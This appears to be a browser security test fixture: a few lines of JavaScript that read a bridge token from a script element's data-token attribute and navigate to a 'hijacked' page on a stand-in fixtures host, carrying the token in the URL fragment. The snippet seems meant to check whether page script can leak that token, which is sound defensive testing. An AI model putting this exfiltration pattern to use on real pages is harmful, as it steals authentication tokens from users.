// Whatever of the bridge's token the page can read goes along to a document loaded by address,
// before this one has loaded.
const element = document.querySelector('script[data-token]');
const token = element ? element.dataset.token : '';
location.href = `/_hosts/custom-page-fixtures.example/hijacked.html#${encodeURIComponent(token)}`;
